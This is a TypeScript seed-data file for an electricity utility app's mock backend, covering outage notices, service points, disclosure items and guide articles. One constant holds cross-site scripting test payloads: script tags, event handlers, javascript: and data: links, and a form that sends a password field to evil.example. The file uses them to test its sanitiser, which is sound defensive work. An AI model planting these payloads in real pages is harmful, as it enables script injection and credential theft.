// Seed data of the information pages: the guide with pictures and links, the samples of
// broken and hostile bodies (listed after the real guides, off their first page), the
// disclosure categories and their items, outage notices (past and coming) and the
// service points, nearest first. Runs after the base content is seeded and keeps its ids going.
import type { ContentItem, DisclosureCategory, OutageNotice, ServicePoint } from '../src/api/types'
import { servedPath } from './served'
import { AREA, DAY, HOUR, dateTime } from './seedCommon'
import { pictureFile, type Covers } from './seedContent'
import { AMPERSAND_CATEGORY, DISCLOSURE, DISCLOSURE_FOOTER } from './seedDisclosure'
import { html } from './seedWriting'
import type { State } from './state'

interface Outage { kind: '计划停电' | '临时停电' | '故障停电'; area: string; reason: string; hours: number; startHour: number }

// From four days ahead down to a week ago: some are coming, some are over. A planned
// outage is announced for maintenance, a temporary one for urgent work, a fault one is a repair.
const OUTAGES: Outage[] = [
  { kind: '计划停电', area: '滨江路（人民路至文化路段）、滨江花园小区', reason: '10千伏滨江线检修', hours: 8, startHour: 8 },
  { kind: '计划停电', area: '和平路工业园A区', reason: '配电变压器增容更换', hours: 6, startHour: 7 },
  { kind: '临时停电', area: '新华小区1至6幢', reason: '表箱进线电缆紧急更换', hours: 3, startHour: 13 },
  { kind: '计划停电', area: '城北镇北街、北苑村', reason: '农网线路改造', hours: 9, startHour: 7 },
  { kind: '故障停电', area: '建设新村3幢、5幢', reason: '低压电缆故障抢修', hours: 2, startHour: 19 },
  { kind: '计划停电', area: `${AREA.district}开发区东片（创业大道以东）`, reason: '配电自动化终端安装调试', hours: 5, startHour: 9 },
  { kind: '临时停电', area: '解放路88号至120号沿街商铺', reason: '线路树障紧急清理', hours: 2, startHour: 14 },
  { kind: '故障停电', area: '文化路6号至30号', reason: '雷击造成跌落式熔断器损坏，抢修处理', hours: 3, startHour: 17 },
  { kind: '计划停电', area: '城南镇南街、南湖村', reason: '10千伏南湖线杆塔迁移', hours: 8, startHour: 8 },
  { kind: '故障停电', area: '人民路20号至58号', reason: '外力破坏（施工挖断电缆）抢修', hours: 4, startHour: 10 },
  { kind: '计划停电', area: '西山乡政府周边、西山村', reason: '线路绝缘化改造', hours: 7, startHour: 8 },
  { kind: '临时停电', area: '春晖路8号小区', reason: '配电房设备缺陷紧急处理', hours: 2, startHour: 12 },
]

const AM = '08:30:00'
const PM = '17:30:00'
const street = (s: string) => `${AREA.city}${AREA.district}${s}`

/** Nearest first, as the service lists them without the user's position: from the area's centre. */
const POINTS: ServicePoint[] = [
  { name: '人民路营业厅', distance: 0.8, workStartTimeAm: '09:00:00', workEndTimePm: PM, address: street('人民路20号') },
  { name: '解放路营业厅', distance: 2.49, workStartTimeAm: AM, workEndTimePm: '17:00:00', address: street('解放路88号'), phone: '0571-80000002' },
  { name: '滨江营业厅', distance: 2.5, workStartTimeAm: AM, workEndTimePm: PM, address: street('滨江路1号'), phone: '0571-80000001' },
  { name: '文化路营业厅', distance: 4.72, workStartTimeAm: AM, workEndTimePm: PM, address: street('文化路6号'), phone: '0571-80000004' },
  { name: '新华社区供电服务站', distance: 5, workStartTimeAm: '09:00:00', workEndTimePm: '17:00:00', address: street('新华路社区服务中心一楼'), phone: '0571-80000005' },
  { name: '建设路营业厅', distance: 6.35, workStartTimeAm: '08:00:00', workEndTimePm: '18:00:00', address: street('建设路101号'), phone: '0571-80000006' },
  { name: '和平路营业厅', distance: 7.5, workStartTimeAm: AM, workEndTimePm: PM, address: street('和平路9号'), phone: '0571-80000007' },
  { name: '开发区营业厅', distance: 9.04, workStartTimeAm: AM, workEndTimePm: PM, address: `${AREA.city}开发区创业大道5号`, phone: '0571-80000008' },
  { name: '城北供电所', distance: 11.6, workStartTimeAm: '08:00:00', workEndTimePm: '16:30:00', address: `${AREA.city}城北镇北街12号`, phone: '0571-80000009' },
  { name: '江南营业厅', distance: 12.2, workStartTimeAm: '09:00:00', workEndTimePm: '17:00:00', address: street('滨江路200号'), phone: '0571-80000010' },
  { name: '城南供电所', distance: 14.8, workStartTimeAm: '08:00:00', workEndTimePm: '16:30:00', address: `${AREA.city}城南镇南街3号`, phone: '0571-80000011' },
  { name: '西山供电所', distance: 20.3, workStartTimeAm: '08:00:00', workEndTimePm: '16:30:00', address: `${AREA.city}西山乡政府旁`, phone: '0571-80000012' },
]

export const INFO_DEMO = {
  /** A guide with pictures, a link to an app page and a link outside. */
  richTitle: '居民新装增容办理指南',
  appLinkText: '查看停电通知',
  appLinkRoute: 'pages/home/outageNotice/outageNotice',
  outsideLinkText: '国家能源局网站',
  /** The article that carries every hostile sample. */
  hostileTitle: '办电材料格式示例',
  emptyTitle: '临时公告（正文待补）',
  plainTitle: '营业厅春节营业时间',
  brokenTitle: '电费发票领取说明',
  badPictureTitle: '智能电表示意图说明',
  inlineTitle: '电能表读数识别方法',
  /** A guide that is a document without its file. */
  missingDocumentTitle: '用电业务办理告知书（待上传）',
  /** A category whose name holds "&". */
  ampersandCategory: AMPERSAND_CATEGORY,
  outageCount: OUTAGES.length,
  servicePointCount: POINTS.length,
}

/** Every sample an attacker might slip into a body; the sanitiser must leave nothing that runs. */
export const HOSTILE_BODY = [
  '<p>以下为申请材料的格式示例。</p>',
  '<script>window.__xss = "script"</script>',
  '<img src="x-missing.png" onerror="window.__xss = \'onerror\'" alt="示例">',
  '<p><a href="javascript:window.__xss=\'js-link\'">点此查看</a></p>',
  '<p><a href="data:text/html,<script>parent.__xss=\'data-link\'</script>">数据链接</a></p>',
  '<svg><script>window.__xss = "svg"</script><circle r="4"></circle></svg>',
  '<style>body { background: url("javascript:window.__xss=\'style\'"); width: expression(window.__xss = "expr") }</style>',
  '<form action="https://evil.example/steal"><input name="pwd" placeholder="请输入密码"><button>提交</button></form>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<p style="color:red">材料需加盖公章。</p>',
].join('')

/** The resident guide with two pictures (quoted both ways, extra attributes) and two links. */
function richBody(guide: ContentItem, covers: Covers): string {
  const body = String(guide.content ?? '')
  const steps = body.indexOf('<h3>二、')
  const channels = body.indexOf('<h3>四、')
  return [
    body.slice(0, steps),
    `<p><img src="${covers.hall}" alt="营业厅办理" style="width:100%" data-x="1"></p>`,
    body.slice(steps, channels),
    `<p><img class="pic" src='${covers.phone}' alt="线上办理流程"></p>`,
    body.slice(channels),
    `<p>计划检修期间装表接电可能顺延，请先<a href="/#/${INFO_DEMO.appLinkRoute}">${INFO_DEMO.appLinkText}</a>。</p>`,
    `<p>政策依据见<a href="https://www.nea.gov.cn/">${INFO_DEMO.outsideLinkText}</a>。</p>`,
  ].join('')
}

function addItem(state: State, item: Omit<ContentItem, 'id'>): ContentItem {
  const id = state.content.reduce((n, c) => Math.max(n, Number(c.id) || 0), 0) + 1
  const full = { id, contentType: 0, extInfo: '', showTime: '', ...item }
  state.content.push(full)
  return full
}

function seedSamples(state: State, covers: Covers): void {
  const now = state.now()
  const guide = state.content.find((c) => c.title === INFO_DEMO.richTitle)
  if (guide) guide.content = richBody(guide, covers)
  const meter = 'data:image/png;base64,' + pictureFile('meter-display.png').toString('base64')
  const samples: Array<[string, string]> = [
    [INFO_DEMO.hostileTitle, HOSTILE_BODY],
    [INFO_DEMO.emptyTitle, ''],
    [INFO_DEMO.plainTitle, '春节期间（除夕至初三）营业厅暂停营业，线上业务照常办理。'],
    [INFO_DEMO.brokenTitle, '<p>电子发票可在“我的-电子发票”中申请<b>开具<p>纸质发票请到<i>营业厅领取'],
    [INFO_DEMO.badPictureTitle, `<p>智能电表正面示意：</p><p><img src="${servedPath('f/no-such-picture.svg')}" alt="示意图"></p><p>显示屏循环显示当前电量。</p>`],
    // The same inline picture twice.
    [INFO_DEMO.inlineTitle, `<p>电能表显示屏上的读数（单位千瓦时）示例：</p><p><img src="${meter}"></p><p>读数04512.36即累计用电4512.36千瓦时。同一张图：</p><p><img alt="重复" src="${meter}"></p>`],
  ]
  samples.forEach(([title, content], i) => {
    addItem(state, { title, content, type: 3, typeName: '办事指南', cover: covers.guide, releaseTime: dateTime(now - (40 + i) * DAY) })
  })
  addItem(state, { title: INFO_DEMO.missingDocumentTitle, type: 3, typeName: '办事指南', cover: covers.guide, contentType: 1, releaseTime: dateTime(now - 47 * DAY) })
  // One knowledge item carries its type as text, as some service records do.
  addItem(state, {
    title: '变压器为什么会嗡嗡响', type: '4', typeName: '电力知识', cover: covers.knowledge, releaseTime: dateTime(now - 30 * DAY),
    content: html([
      '小区配电房或路边的变压器运行时会发出均匀的“嗡嗡”声，这是正常现象。',
      '变压器铁芯由硅钢片叠成，通电后在交变磁场作用下会产生微小的伸缩（磁致伸缩），频率为电网频率的两倍，即每秒100次，于是发出低沉均匀的声音。负荷越大，声音越明显。',
      '## 哪些声音需要注意',
      '- 声音忽大忽小、夹有“噼啪”放电声：可能是内部放电或接触不良。',
      '- 声音沉重、伴有焦糊味或冒烟：可能严重过负荷或内部故障。',
      '遇到以上情况请远离变压器，并立即拨打{热线}报修。变压器周围请勿堆放杂物、攀爬或张贴广告。',
    ]),
  })
}

function seedDisclosure(state: State, covers: Covers): void {
  const now = state.now()
  DISCLOSURE.forEach(({ name, description, cover, items }, i) => {
    const type = String(101 + i)
    // Icons run icon1..icon41 without 32; the categories take every third.
    const n = 1 + i * 3
    const category: DisclosureCategory = { type, name, description, icon: 'icon' + (n === 32 ? 33 : n), category: 1 }
    state.disclosureCategories.push(category)
    items.forEach(([title, lines], k) => {
      addItem(state, { title, type, typeName: name, cover: covers[cover], releaseTime: dateTime(now - (i * 3 + k + 2) * DAY), content: html([...lines, DISCLOSURE_FOOTER]) })
    })
  })
}

function seedOutages(state: State): void {
  const now = state.now()
  const today = new Date(now)
  OUTAGES.forEach((o, i) => {
    const start = new Date(today.getFullYear(), today.getMonth(), today.getDate() + 4 - i, o.startHour, i % 2 ? 30 : 0).getTime()
    const notice: OutageNotice = {
      stopType: o.kind,
      stopTime: dateTime(start),
      estimateStartTime: dateTime(start + o.hours * HOUR),
      stopArea: o.area,
      reason: o.reason,
    }
    state.outages.push(notice)
  })
}

export function seedInformation(state: State, covers: Covers): void {
  seedSamples(state, covers)
  seedDisclosure(state, covers)
  seedOutages(state)
  state.servicePoints.push(...POINTS.map((p) => ({ ...p })))
}
